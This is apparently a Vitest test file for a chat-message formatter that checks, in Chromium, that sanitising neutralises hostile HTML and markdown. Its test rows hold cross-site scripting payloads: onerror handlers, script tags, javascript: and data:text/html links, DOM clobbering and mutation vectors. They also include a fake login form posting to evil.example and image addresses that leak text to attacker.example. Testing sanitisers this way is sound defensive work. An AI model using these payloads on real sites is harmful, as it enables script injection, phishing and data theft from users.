// @vitest-environment node
// DOMPurify does not work under happy-dom, so the whole render path runs in Chromium.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { fileURLToPath } from 'node:url';
import { openModuleInChromium, type ChromiumModule } from '@/core/util/testing/chromiumModule';

/**
 * Only the type is imported: the formatter itself runs in the browser page, never in this Node
 * process.
 */
type FormatModule = typeof import('./formatMessage');

interface Rendered {
  html: string;
  text: string;
  /**
   * Whatever an injected script stored in `__pwned`; undefined means that no script of the message
   * ran.
   */
  pwned: unknown;
  /**
   * Names and markup of elements that became reachable as window or document properties, or that
   * still carry an id or name.
   */
  clobbered: string[];
  dialogs: number;
  styleSheets: number;
}

let browserModule: ChromiumModule;
let dialogs = 0;

beforeAll(async () => {
  // The name given here must match the global that `format` and `render` read inside the page.
  browserModule = await openModuleInChromium(fileURLToPath(new URL('./formatMessage.ts', import.meta.url)), 'chatMarkdown');
  // An open dialog blocks the page's scripts, so each one is counted and dismissed at once;
  // otherwise a test that triggers one would hang instead of failing on the count.
  browserModule.page.on('dialog', (dialog) => {
    dialogs += 1;
    void dialog.dismiss();
  });
}, 60_000);

afterAll(async () => {
  // The optional call covers a `beforeAll` that failed before the module was assigned, so that its
  // error is not joined by a second one.
  await browserModule?.close();
});

/**
 * The callback is executed in the page and cannot see variables of this file, which is why the
 * text travels as an argument.
 */
function format(text: string): Promise<string> {
  return browserModule.page.evaluate((input) => (globalThis as unknown as { chatMarkdown: FormatModule }).chatMarkdown.formatMessage(input), text);
}

/** Formats the text and puts it into the page as the bubble does (innerHTML), then lets handlers run. */
async function render(text: string): Promise<Rendered> {
  // The counter runs on through the whole file, so the difference gives the dialogs of this one
  // render.
  const before = dialogs;
  const result = await browserModule.page.evaluate(async (input) => {
    const host = globalThis as unknown as { chatMarkdown: FormatModule; __pwned?: unknown };
    // The page is shared by all tests; a flag left by an earlier message would be blamed on this
    // one.
    delete host.__pwned;
    const bubble = document.createElement('div');
    bubble.className = 'message-content';
    // Replacing the body's children removes the previous bubble and attaches the new one to the
    // document, without which elements would not show up as window or document properties.
    document.body.replaceChildren(bubble);
    bubble.innerHTML = host.chatMarkdown.formatMessage(input);
    // Events such as a picture's `onerror` fire only after the markup is in place, so the check
    // waits 50 ms before it reads the flag.
    await new Promise((resolve) => setTimeout(resolve, 50));
    // Browsers expose elements with an id, and some with a name, as properties of window or
    // document. The names here are the ones the two clobbering inputs below use; a new input with
    // another name has to be added.
    const named = ['clobber', 'clobberForm', 'clobberName', 'clobberLink'].filter((name) => {
      const value = (window as unknown as Record<string, unknown>)[name];
      return value instanceof Element || (document as unknown as Record<string, unknown>)[name] instanceof Element;
    });
    // The second half reports any id or name attribute that is left, even one the list of names
    // does not know.
    const clobbered = [...named, ...Array.from(bubble.querySelectorAll('[id], [name]'), (el) => el.outerHTML)];
    return { html: bubble.innerHTML, text: bubble.textContent ?? '', pwned: host.__pwned, clobbered, styleSheets: document.styleSheets.length };
  }, text);
  return { ...result, dialogs: dialogs - before };
}

describe('formatMessage', () => {
  // Each row holds the test's name, the input, markup that must appear and markup that must not.
  it.each([
    ['plain text stays inline, without a paragraph', 'Hello *there*', '<em>there</em>', '<p>'],
    ['single backticks vanish and format nothing', 'say `hi` now', 'say hi now', '<code>'],
    ['double backticks vanish too', 'a ``b`` c', 'a b c', '<code>'],
    ['single line breaks stay newlines', 'one\ntwo', 'one\ntwo', '<br'],
  ])('%s', async (_name, input, contains, absent) => {
    const html = await format(input);
    expect(html).toContain(contains);
    expect(html).not.toContain(absent);
  });

  it('puts a fenced part in a pre-formatted block between the text around it', async () => {
    const html = await format('before ```code here``` after');
    // Both outer segments are trimmed, so "before " ends directly at the block. The `s` flag lets
    // the dot match the newlines that block rendering puts inside it.
    expect(html).toMatch(/^before<pre>.*code here.*<\/pre>after$/s);
  });

  it('makes everything after an unclosed fence a pre-formatted block', async () => {
    const html = await format('intro ```never closed');
    expect(html).toMatch(/^intro<pre>.*never closed.*<\/pre>$/s);
  });

  it('gives an empty block for two fences with nothing between them', async () => {
    // The third backtick closes an empty text segment, which renders to nothing, and opens code;
    // the sixth closes an empty code segment, which still yields its `pre` element.
    expect(await format('``````')).toBe('<pre></pre>');
  });

  it('starts a new count at a fourth backtick in a row', async () => {
    // Four backticks: one fence, the fourth is dropped and only begins a new count.
    expect(await format('a````b')).toMatch(/^a<pre>.*b.*<\/pre>$/s);
  });

  it('gives nothing for an empty or missing text', async () => {
    expect(await format('')).toBe('');
    expect(await format('   ')).toBe('');
  });

  it.each([
    ['a markdown link', '[site](https://example.com/a)', 'https://example.com/a'],
    ['a bare web address', 'see https://example.com/b now', 'https://example.com/b'],
  ])('opens %s in a new window', async (_name, input, href) => {
    // The two rows take different ways to a link, markdown syntax and the detection of bare
    // addresses, yet both must end up with the same attributes after sanitising.
    const html = await format(input);
    expect(html).toContain(`href="${href}"`);
    expect(html).toContain('target="_blank"');
    expect(html).toContain('rel="noopener noreferrer"');
  });
});

describe('formatMessage with hostile message text, rendered in the page', () => {
  it.each([
    ['an on* attribute', '<img src="x.png" onerror="window.__pwned = 1">'],
    ['an on* attribute inside a code fence', '```<img src="x.png" onerror="window.__pwned = 1">```'],
    ['a script tag', 'hi <script>window.__pwned = 1</script>'],
    ['a javascript: link in HTML', '<a href="javascript:window.__pwned=1">x</a>'],
    ['a javascript: link in markdown', '[x](javascript:window.__pwned=1)'],
    ['an entity-encoded javascript: link', '<a href="&#106;avascript&#58;window.__pwned=1">x</a>'],
    ['a data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['a data:text/html picture', '<img src="data:text/html,<script>alert(1)</script>">'],
    ['DOM clobbering by id', '<img id="clobber" src="a.png"><form id="clobberForm"></form>'],
    ['DOM clobbering by name', '<img name="clobberName" src="a.png"><a name="clobberLink" href="/x">x</a>'],
    ['a noscript mutation vector', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></p></noscript>'],
    ['a template mutation vector', '<template><img src=x onerror=window.__pwned=1></template>t'],
    ['a style tag', '<style>body { display: none }</style>text'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">text'],
    ['a fake form', '<form action="https://evil.example"><input name="password"><button>Log in</button></form>'],
    ['an svg with an onload handler', '<svg onload="window.__pwned = 1"><circle r="5"/></svg>'],
    ['an iframe', '<iframe src="javascript:window.__pwned=1"></iframe>'],
  ])('%s runs nothing and leaves no dangerous markup', async (_name, input) => {
    // The checks below cover effects as well as markup: first that nothing ran, opened, clobbered
    // or restyled the page, then that the serialised bubble holds none of the forbidden tags,
    // attributes or addresses.
    const rendered = await render(input);
    expect(rendered.pwned).toBeUndefined();
    expect(rendered.dialogs).toBe(0);
    expect(rendered.clobbered).toEqual([]);
    expect(rendered.styleSheets).toBe(0);
    // Escaped text is serialised with `&lt;`, so a tag shown as mere text does not match here.
    expect(rendered.html).not.toMatch(/<(script|style|link|form|input|button|template|noscript|iframe|svg)\b/i);
    // This pattern needs no tag around it, so it also fails on visible text that reads like an
    // attribute.
    expect(rendered.html).not.toMatch(/\s(on\w+|id|name|style)=/i);
    // Browsers ignore white space before the scheme of an address, so the pattern allows for it.
    expect(rendered.html).not.toMatch(/(href|src)="\s*(javascript:|data:text\/html)/i);
  });

  it('keeps formatting, lists, quotes, code and tables', async () => {
    // The part before the fence is rendered inline, which handles the bold text and the raw `i`
    // element. The table appears only because fenced content goes through block rendering; the
    // same rows outside a fence would stay plain text.
    const { html } = await render('**bold** <i>act</i>\n\n```\n| a | b |\n|---|---|\n| 1 | 2 |\n```');
    expect(html).toContain('<strong>bold</strong>');
    expect(html).toContain('<i>act</i>');
    expect(html).toContain('<table>');
  });
});

describe('formatMessage with pictures from other hosts', () => {
  it.each([
    ['a markdown picture', '![](https://attacker.example/?d=what%20I%20wrote)'],
    ['a raw picture', '<img src="https://attacker.example/?d=what%20I%20wrote" alt="x">'],
    ['a picture inside a code fence', '```<img src="https://attacker.example/?d=what%20I%20wrote">```'],
  ])('shows %s as a link with its address, never as a picture', async (_name, text) => {
    // The address is checked twice, in the link's `href` and in the visible text, so the reader
    // can see where the link leads. The first row has an empty description and must still show it.
    const { html, text: shown } = await render(text);
    expect(html).not.toContain('<img');
    expect(html).toContain('href="https://attacker.example/?d=what%20I%20wrote"');
    expect(shown).toContain('https://attacker.example/?d=what%20I%20wrote');
  });

  it.each([
    ['an address of another scheme', '<img src="ftp://files.example/a.png">t'],
    ['no address', '<img alt="x">t'],
  ])('drops a picture with %s', async (_name, text) => {
    // Comparing with the bare "t" proves that the element goes completely: neither a link nor the
    // description "x" stays behind.
    expect((await render(text)).html).toBe('t');
  });

  it.each([
    ['the file storage', '<img src="https://firebasestorage.googleapis.com/v0/b/bucket/o/a.png?alt=media" alt="a">'],
    ['an inline raster picture', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="dot">'],
  ])('keeps a picture from %s', async (_name, text) => {
    // The inputs are already written the way a browser serialises them, so an exact comparison
    // shows that the picture passes with no attribute added, dropped or changed.
    expect((await render(text)).html).toBe(text);
  });
});
